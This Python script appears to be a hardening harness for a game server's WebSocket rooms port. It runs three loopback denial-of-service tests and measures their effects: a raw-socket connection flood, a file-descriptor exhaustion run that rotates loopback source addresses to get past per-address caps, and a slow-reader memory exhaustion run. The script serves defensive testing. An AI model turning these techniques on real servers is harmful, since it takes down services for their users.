#!/usr/bin/env python3
"""Attacks on a kelvo-server's rooms port on loopback, for measuring before and after a change.

    rooms_abuse.py flood  --http PORT --rooms PORT [--sockets N]   raw sockets from 127.0.0.2, then an honest sign-in
    rooms_abuse.py fds    --rooms PORT --pid PID --log FILE         200 sockets, each from its own loopback address;
                                                                    run the server under `prlimit --nofile=64`: CPU and log lines in 5 s
    rooms_abuse.py slow   --http PORT --rooms PORT --pid PID        three members that never read while a host sends
                                                                    4000 events of 60 KB to the room: peak RSS

Start the server with `--confirm-at-once true` so that the script's accounts get rooms tokens. Only ever
point it at a server of your own on 127.0.0.1.
"""
import argparse
import base64
import json
import os
import socket
import struct
import time
import urllib.request

APP_ID = "6b1f3c2e-94d7-4a8e-b5c0-2f7e8d1a9c34"


def post(http_port, route, body, ticket=None):
    request = urllib.request.Request(f"http://127.0.0.1:{http_port}/account/v1/{route}", json.dumps(body).encode(),
                                     {"Content-Type": "application/json"})
    if ticket:
        request.add_header("X-PlayFab-SessionTicket", ticket)
    with urllib.request.urlopen(request, timeout=10) as answer:
        return json.loads(answer.read())


def account(http_port, name):
    """A confirmed account with its rooms token: (account id, token)."""
    email = f"{name}-{os.getpid()}-{time.time_ns()}@example.org"
    registered = post(http_port, "RegisterPlayFabUser",
                      {"Email": email, "Password": "secret " + name, "RequireBothUsernameAndEmail": False})
    ticket = registered["SessionTicket"]
    post(http_port, "AddOrUpdateContactEmail", {"EmailAddress": email}, ticket)
    token = post(http_port, "GetPhotonAuthenticationToken", {"PhotonApplicationId": APP_ID}, ticket)
    return registered["PlayFabId"], token["PhotonCustomAuthenticationToken"]


class WebSocket:
    def __init__(self, port, source="127.0.0.1", timeout=10):
        self.sock = socket.socket()
        self.sock.settimeout(timeout)
        self.sock.bind((source, 0))
        self.sock.connect(("127.0.0.1", port))
        key = base64.b64encode(os.urandom(16)).decode()
        self.sock.sendall((f"GET / HTTP/1.1\r\nHost: 127.0.0.1:{port}\r\nUpgrade: websocket\r\nConnection: Upgrade\r\n"
                           f"Sec-WebSocket-Key: {key}\r\nSec-WebSocket-Version: 13\r\n\r\n").encode())
        head = b""
        while b"\r\n\r\n" not in head:
            chunk = self.sock.recv(1)
            if not chunk:
                raise ConnectionError("closed during the handshake")
            head += chunk
        if b" 101 " not in head.split(b"\r\n")[0]:
            raise ConnectionError(head.split(b"\r\n")[0].decode())

    def send(self, message):
        data = json.dumps(message).encode()
        mask = os.urandom(4)
        length = len(data)
        header = bytes([0x81])
        if length < 126:
            header += bytes([0x80 | length])
        elif length < 65536:
            header += bytes([0x80 | 126]) + struct.pack(">H", length)
        else:
            header += bytes([0x80 | 127]) + struct.pack(">Q", length)
        self.sock.sendall(header + mask + bytes(b ^ mask[i % 4] for i, b in enumerate(data)))

    def _exact(self, count):
        data = b""
        while len(data) < count:
            chunk = self.sock.recv(count - len(data))
            if not chunk:
                raise ConnectionError("closed")
            data += chunk
        return data

    def read(self):
        """The next text message as JSON, or ("close", code)."""
        first, second = self._exact(2)
        length = second & 0x7F
        if length == 126:
            length = struct.unpack(">H", self._exact(2))[0]
        elif length == 127:
            length = struct.unpack(">Q", self._exact(8))[0]
        payload = self._exact(length)
        if first & 0x0F == 0x8:
            return ("close", struct.unpack(">H", payload[:2])[0] if len(payload) >= 2 else None)
        return json.loads(payload)

    def read_until(self, op):
        for _ in range(100):
            message = self.read()
            if isinstance(message, tuple) or message.get("op") in (op, "disconnected"):
                return message
        return None

    def hello(self, account_id, token, nickname="Player"):
        self.send({"op": "hello", "app_id": APP_ID, "nickname": nickname,
                   "auth": {"username": account_id, "token": token}})
        return self.read_until("connected_to_master")


def sign_in_outcome(args, who):
    try:
        peer = WebSocket(args.rooms)
        answer = peer.hello(*who)
        if isinstance(answer, tuple):
            return f"closed {answer[1]}"
        return "signed in" if answer and answer["op"] == "connected_to_master" else f"refused: {answer}"
    except (OSError, ConnectionError) as error:
        return f"no connection: {error}"


def flood(args):
    honest = account(args.http, "honest")
    sockets = []
    for _ in range(args.sockets):
        raw = socket.socket()
        raw.bind(("127.0.0.2", 0))
        try:
            raw.connect(("127.0.0.1", args.rooms))
        except OSError as error:
            print(f"connect failed after {len(sockets)}: {error}")
            break
        sockets.append(raw)
    time.sleep(1)
    closed = 0
    for raw in sockets:
        raw.setblocking(False)
        try:
            if raw.recv(1) == b"":
                closed += 1
        except BlockingIOError:
            pass
        except OSError:
            closed += 1
    print(f"raw sockets from 127.0.0.2: {len(sockets)} opened, {closed} closed by the server")
    print(f"honest client from 127.0.0.1: {sign_in_outcome(args, honest)}")


def cpu_ticks(pid):
    with open(f"/proc/{pid}/stat") as stat:
        fields = stat.read().rsplit(")", 1)[1].split()
    return int(fields[11]) + int(fields[12])


def fds(args):
    sockets = []
    for i in range(200):
        raw = socket.socket()
        # Each from an address of its own, so that no per-address cap stops them first.
        raw.bind((f"127.0.{1 + i // 250}.{1 + i % 250}", 0))
        try:
            raw.connect(("127.0.0.1", args.rooms))
        except OSError:
            break
        sockets.append(raw)
    time.sleep(1)
    lines_before = sum(1 for _ in open(args.log, errors="replace"))
    ticks_before = cpu_ticks(args.pid)
    time.sleep(5)
    ticks = cpu_ticks(args.pid) - ticks_before
    lines = sum(1 for _ in open(args.log, errors="replace")) - lines_before
    hz = os.sysconf("SC_CLK_TCK")
    print(f"{len(sockets)} sockets open; in 5 s the server used {100.0 * ticks / hz / 5:.1f}% of a core "
          f"and wrote {lines} log lines")


def peak_rss_mb(pid):
    with open(f"/proc/{pid}/status") as status:
        for line in status:
            if line.startswith("VmHWM:"):
                return int(line.split()[1]) / 1024
    return 0


def slow(args):
    host = WebSocket(args.rooms)
    host.hello(*account(args.http, "host"), nickname="Host")
    host.send({"op": "join_or_create_room", "name": "Slow", "options": {"visible": True, "open": True, "max_players": 4,
                                                                         "properties": {}, "lobby_keys": []}})
    host.read_until("joined_room")
    sleepers = []
    for i in range(3):
        sleeper = WebSocket(args.rooms)
        sleeper.sock.setsockopt(socket.SOL_SOCKET, socket.SO_RCVBUF, 4096)
        sleeper.hello(*account(args.http, f"sleeper{i}"), nickname=f"Sleeper{i}")
        sleeper.send({"op": "join_room", "name": "Slow"})
        sleeper.read_until("joined_room")
        sleepers.append(sleeper)
    print(f"peak RSS before: {peak_rss_mb(args.pid):.0f} MB")
    payload = "z" * (60 * 1024)
    sent = 0
    for i in range(args.events):
        try:
            host.send({"op": "raise_event", "code": 7, "payload": payload, "reliable": True, "receivers": "others"})
            sent += 1
        except OSError:
            break
        if i % 50 == 49:
            # Keeps the host within its request rate and reads what the server sends it.
            host.sock.settimeout(0.01)
            try:
                while True:
                    host.sock.recv(1 << 20)
            except (socket.timeout, BlockingIOError, OSError):
                pass
            host.sock.settimeout(10)
            time.sleep(0.3)
    time.sleep(1)
    print(f"{sent} events of 60 KB sent; peak RSS after: {peak_rss_mb(args.pid):.0f} MB")


def main():
    parser = argparse.ArgumentParser(description=__doc__, formatter_class=argparse.RawDescriptionHelpFormatter)
    parser.add_argument("attack", choices=["flood", "fds", "slow"])
    parser.add_argument("--http", type=int)
    parser.add_argument("--rooms", type=int, required=True)
    parser.add_argument("--pid", type=int)
    parser.add_argument("--log")
    parser.add_argument("--sockets", type=int, default=2100)
    parser.add_argument("--events", type=int, default=4000)
    args = parser.parse_args()
    {"flood": flood, "fds": fds, "slow": slow}[args.attack](args)


if __name__ == "__main__":
    main()
